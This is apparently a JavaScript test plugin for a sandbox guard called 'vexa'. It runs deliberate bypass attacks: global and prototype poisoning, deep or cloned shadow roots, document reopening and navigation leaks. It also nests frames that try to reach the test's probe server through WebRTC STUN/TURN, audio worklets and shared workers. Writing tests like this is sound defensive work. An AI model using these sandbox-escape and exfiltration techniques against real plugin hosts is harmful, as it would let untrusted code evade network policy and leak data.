// A test plugin that attacks the guard its frame runs under when it lacks "network". The page names
// one attack per document (each open of the plugin is a fresh document):
//   {type: "vexa:attack", id, attack, global, how, kind, depth, urls}
// The plugin first prepares the attack: it replaces, deletes or re-prototypes a global the guard
// could read, builds a shadow chain deeper than any recursive walk survives, or clones a closed
// shadow root. Then, in the same task, it nests a frame whose document tries every way past the
// frame's policy: a peer connection through the test's STUN and TURN servers, an audio worklet
// that imports from the probe server, a shared worker that fetches from it. It reports
// {attack: id, outcome}: "removed" when the frame was gone by the next task, "survived" when not;
// a clone attack reports "not cloned" when the copy holds no shadow root (so no frame either).
// An attack that leaves the document reports "stayed" if the document is still there after.
// Everything it calls after the attack began was taken at its start, so its own poison does not
// reach it.
const { apply, defineProperty, ownKeys, setPrototypeOf } = Reflect;
const global = globalThis;
const doc = document;
const post = MessagePort.prototype.postMessage;
const later = setTimeout;
const createElement = Document.prototype.createElement;
const body = doc.body;
const appendChild = Node.prototype.appendChild;
const removeElement = Element.prototype.remove;
const attachShadow = Element.prototype.attachShadow;
const cloneNode = Node.prototype.cloneNode;
const importNode = Document.prototype.importNode;
const isConnected = Object.getOwnPropertyDescriptor(Node.prototype, "isConnected").get;
const setSrcdoc = Object.getOwnPropertyDescriptor(HTMLIFrameElement.prototype, "srcdoc").set;
const templateContent = Object.getOwnPropertyDescriptor(HTMLTemplateElement.prototype, "content").get;
const defineElement = CustomElementRegistry.prototype.define;
const registry = customElements;
const encode = encodeURIComponent;
const stringify = JSON.stringify;

let port = null;
let nextRequest = 1;
const send = (method, args) => apply(post, port, [{ request: nextRequest++, method, args }]);
const report = (fields) => send("plugin.state", [{ roomId: null, ...fields }]);

// The document of the nested frame: every path it could take past the frame's policy, each aimed
// at the test's own listeners.
function escapeDocument(urls) {
  const turn = `turn:${urls.turn}?transport=tcp`;
  const code =
    `try { const p = new RTCPeerConnection({iceServers: [{urls: "stun:${urls.stun}"}, {urls: "${turn}", username: "u", credential: "c"}]});` +
    ` p.createDataChannel("x"); p.createOffer().then((o) => p.setLocalDescription(o)); } catch {}` +
    ` try { new OfflineAudioContext(1, 128, 8000).audioWorklet.addModule("data:text/javascript," + encodeURIComponent(${stringify(`import "${urls.http}/escape-worklet";`)})).catch(() => {}); } catch {}` +
    ` try { new SharedWorker("data:text/javascript," + encodeURIComponent(${stringify(`fetch("${urls.http}/escape-shared")`)})).port.start(); } catch {}`;
  return `<script src="data:text/javascript,${encode(code)}"></scr` + "ipt>";
}

function escapeFrame(urls) {
  const frame = apply(createElement, doc, ["iframe"]);
  apply(setSrcdoc, frame, [escapeDocument(urls)]);
  return frame;
}

// Reports, in the next task (after the guard's observer had its turn), whether `frame` is still
// in the document.
function settle(id, frame) {
  later(() => report({ attack: id, outcome: apply(isConnected, frame, []) ? "survived" : "removed" }));
}

const thrower = () => {
  throw new Error("poisoned");
};
// Names an object's prototype could be given so that reading a dictionary, a list or a result
// through it runs the plugin's code.
const LOOKED_UP = ["0", "1", "length", "item", "value", "done", "next", "then", "get", "set", "has", "add",
  "attributes", "attributeFilter", "attributeOldValue", "characterData", "characterDataOldValue", "childList", "subtree",
  "mode", "clonable", "serializable", "delegatesFocus", "slotAssignment"];

// "replace": every field of the stand-in reads -1 (so Node.ELEMENT_NODE is -1); "delete": the name
// is gone; "reprototype": every member of the prototype (or of the namespace object) throws, names
// looked up through a prototype chain throw too, and the chain below it is cut.
function poison(name, how) {
  const target = global[name];
  if (how === "delete") {
    delete global[name];
    return;
  }
  if (how === "replace") {
    global[name] = new Proxy(function standIn() {}, { get: () => -1 });
    return;
  }
  const holder = typeof target === "function" && target.prototype ? target.prototype : target;
  for (const key of [...ownKeys(holder), ...LOOKED_UP]) {
    if (key === "constructor") continue;
    defineProperty(holder, key, { __proto__: null, get: thrower, set: thrower, configurable: true });
  }
  setPrototypeOf(holder, null);
}

// A chain of `depth` open shadow trees, one inside the other, under a detached host: built one
// level per microtask, so the guard handles each level while the chain is shallow. `level` makes
// one host and gives its shadow root.
async function shadowChain(depth, level) {
  const container = apply(createElement, doc, ["div"]);
  const top = apply(attachShadow, container, [{ mode: "open" }]);
  let parent = top;
  let first = null;
  for (let i = 0; i < depth; i += 1) {
    const { host, root } = level();
    apply(appendChild, parent, [host]);
    first ??= host;
    parent = root;
    await null;
  }
  return { top, first };
}

function openLevel() {
  const host = apply(createElement, doc, ["span"]);
  return { host, root: apply(attachShadow, host, [{ mode: "open" }]) };
}

// A custom element whose open shadow root is reached through its internals.
function internalsLevel() {
  if (!registry.get("x-deep")) {
    const Deep = class extends HTMLElement {
      constructor() {
        super();
        this.internals = this.attachInternals();
        this.attachShadow({ mode: "open" });
      }
    };
    apply(defineElement, registry, ["x-deep", Deep]);
  }
  const host = apply(createElement, doc, ["x-deep"]);
  return { host, root: host.internals.shadowRoot };
}

const ATTACKS = {
  // A global the guard could read is poisoned, then a frame is nested.
  poison({ id, global: name, how, urls }) {
    poison(name, how);
    const frame = escapeFrame(urls);
    apply(appendChild, body, [frame]);
    settle(id, frame);
  },
  // The chain is moved out and back in one step, so one record holds it whole; a frame is nested
  // in the same task.
  async chain({ id, depth, kind, urls }) {
    const { top, first } = await shadowChain(depth, kind === "internals" ? internalsLevel : openLevel);
    apply(removeElement, first, []);
    apply(appendChild, top, [first]);
    const frame = escapeFrame(urls);
    apply(appendChild, body, [frame]);
    settle(id, frame);
  },
  // A frame in a closed, clonable shadow root is copied, by cloning the host or importing a
  // template's content that holds it: the copy's root would be a new one the guard never saw.
  clone({ id, how, urls }) {
    const host = apply(createElement, doc, ["div"]);
    const root = apply(attachShadow, host, [{ mode: "closed", clonable: true }]);
    apply(appendChild, root, [escapeFrame(urls)]);
    let copy;
    if (how === "import") {
      const template = apply(createElement, doc, ["template"]);
      apply(appendChild, apply(templateContent, template, []), [host]);
      const fragment = apply(importNode, doc, [apply(templateContent, template, []), true]);
      copy = fragment.firstChild;
      apply(appendChild, body, [fragment]);
    } else {
      copy = apply(cloneNode, host, [true]);
      apply(appendChild, body, [copy]);
    }
    let outcome;
    try {
      apply(attachShadow, copy, [{ mode: "open" }]);
      outcome = "not cloned";
    } catch {
      outcome = "cloned";
    }
    later(() => report({ attack: id, outcome }));
  },
  // The document is opened anew (its children, listeners and parser state go) before the frame.
  reopen({ id, urls }) {
    doc.open();
    doc.close();
    const root = doc.documentElement ?? apply(appendChild, doc, [apply(createElement, doc, ["html"])]);
    const frame = escapeFrame(urls);
    apply(appendChild, root, [frame]);
    settle(id, frame);
  },
  // The frame leaves its document for an address of the probe server: a link with a ping, a
  // download, an assigned location, a refresh. The refusal may take the document away; if it
  // stays, it says so.
  leave({ id, how, urls }) {
    const target = `${urls.http}/leave-${how}?secret=42`;
    if (how === "refresh") {
      const refresh = apply(createElement, doc, ["meta"]);
      refresh.httpEquiv = "refresh";
      refresh.content = `0;url=${target}`;
      apply(appendChild, doc.head, [refresh]);
    } else if (how === "location") {
      location.href = target;
    } else {
      const link = apply(createElement, doc, ["a"]);
      link.href = target;
      if (how === "ping") link.ping = `${urls.http}/leave-ping-sent`;
      if (how === "download") link.download = "probe.txt";
      apply(appendChild, body, [link]);
      link.click();
    }
    later(() => later(() => report({ attack: id, outcome: "stayed" })));
  },
  // The guard, given a fault by the test, fails on every record: the frames go all the same.
  fault({ id, urls }) {
    global.vexaGuardFault.armed = true;
    const inDocument = escapeFrame(urls);
    const host = apply(createElement, doc, ["div"]);
    const root = apply(attachShadow, host, [{ mode: "closed" }]);
    const inShadow = escapeFrame(urls);
    apply(appendChild, root, [inShadow]);
    apply(appendChild, body, [host]);
    apply(appendChild, body, [inDocument]);
    later(() => {
      const left = [inDocument, inShadow].filter((frame) => apply(isConnected, frame, []));
      report({ attack: id, outcome: left.length === 0 ? "removed" : "survived" });
    });
  },
};

addEventListener("message", (event) => {
  if (event.source !== parent) return;
  const data = event.data;
  if (data?.type === "vexa:init" && !port) {
    port = event.ports[0];
    port.onmessage = ({ data: message }) => {
      if (message?.event === "dispose") send("plugin.disposed", []);
    };
    doc.getElementById("status").textContent = "已连接";
    report({ started: true });
  } else if (data?.type === "vexa:attack" && port) {
    Promise.resolve()
      .then(() => ATTACKS[data.attack](data))
      .catch((error) => report({ attack: data.id, outcome: `failed: ${error?.message}` }));
  }
});
parent.postMessage({ type: "vexa:ready" }, "*");
